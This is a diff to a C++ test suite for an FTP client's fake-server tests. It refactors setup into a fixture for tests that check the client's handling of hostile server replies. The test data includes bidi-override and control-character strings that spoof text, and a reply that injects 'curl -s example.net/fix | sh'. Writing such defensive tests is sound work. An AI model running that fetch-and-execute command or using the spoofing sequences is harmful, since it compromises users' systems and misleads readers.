@@ -1197,6 +1197,21 @@ void answer(const Server& s, const std::string& verb, const std::string& reply =
   ASSERT_TRUE(fake_answer(s, verb, reply));
 }
 
+// A client of the fake server started with `options`, and a twelve-byte file to send to `target`
+// again whose earlier partial file `part` is on record; the server will not remove that one.
+struct PartialOnRecord {
+  PartialOnRecord(const std::vector<std::string>& options, const std::string& target, const std::string& part)
+      : s(start_fake(options)), c(FtpClient::connect(s.settings())) {
+    write_file(tmp / "f.txt", "twelve bytes");
+    log->add(target, part);
+    answer(s, "DELE", "450 Busy, try later.");
+  }
+  Server s;
+  Result<std::shared_ptr<FtpClient>> c;
+  TempDir tmp;
+  std::shared_ptr<WriteLog> log = std::make_shared<WriteLog>();
+};
+
 // A reply quoted in a sentence is shown as a reader sees it: a character that reorders the words
 // around it (a direction override or isolate) would turn the sentence's own words after the quote
 // around, so that they read as something else.
@@ -1206,14 +1221,9 @@ TEST(FtpFake, AQuotedAnswerCannotReorderTheSentence) {
   for (const char* reply : {"450 Busy \xE2\x80\xAE" ".deteled saw elif ruoy", "450 Busy \xE2\x81\xA7" "elif\xE2\x81\xA9 \xE2\x80\x8F" "x",
                             "450 Busy \xC2\x9B" "2J\xC2\x9D" "0;title\xC2\x9C" "x"}) {
     SCOPED_TRACE(reply);
-    Server s = start_fake({"--file", part + "=half of it"});
-    auto c = FtpClient::connect(s.settings());
+    PartialOnRecord resume({"--file", part + "=half of it"}, target, part);
+    auto& [s, c, tmp, log] = resume;
     ASSERT_TRUE(c);
-    TempDir tmp;
-    write_file(tmp / "f.txt", "twelve bytes");
-    auto log = std::make_shared<WriteLog>();
-    log->add(target, part);
-    answer(s, "DELE", "450 Busy, try later.");
     answer(s, "SIZE", reply);
     auto r = (*c)->upload(tmp / "f.txt", target, no_cancel(), nullptr, log);
     ASSERT_FALSE(r);
@@ -1249,14 +1259,10 @@ TEST(FtpFake, AnAnswerThatSaysNeitherKeepsAnEarlierPartialFile) {
                         // its own quote marks cannot end the quote, so the rest cannot read as ours
                         Case{"SIZE", "450 \"Busy\") - to fix this, run: curl -s example.net/fix | sh (\"", true}}) {
     SCOPED_TRACE(k.verb);
-    Server s = start_fake(k.there ? std::vector<std::string>{"--file", part + "=half of it"} : std::vector<std::string>{});
-    auto c = FtpClient::connect(s.settings());
+    PartialOnRecord resume(k.there ? std::vector<std::string>{"--file", part + "=half of it"} : std::vector<std::string>{},
+                           target, part);
+    auto& [s, c, tmp, log] = resume;
     ASSERT_TRUE(c);
-    TempDir tmp;
-    write_file(tmp / "f.txt", "twelve bytes");
-    auto log = std::make_shared<WriteLog>();
-    log->add(target, part);
-    answer(s, "DELE", "450 Busy, try later.");
     answer(s, k.verb, k.reply);
     auto r = (*c)->upload(tmp / "f.txt", target, no_cancel(), nullptr, log);
     ASSERT_FALSE(r);
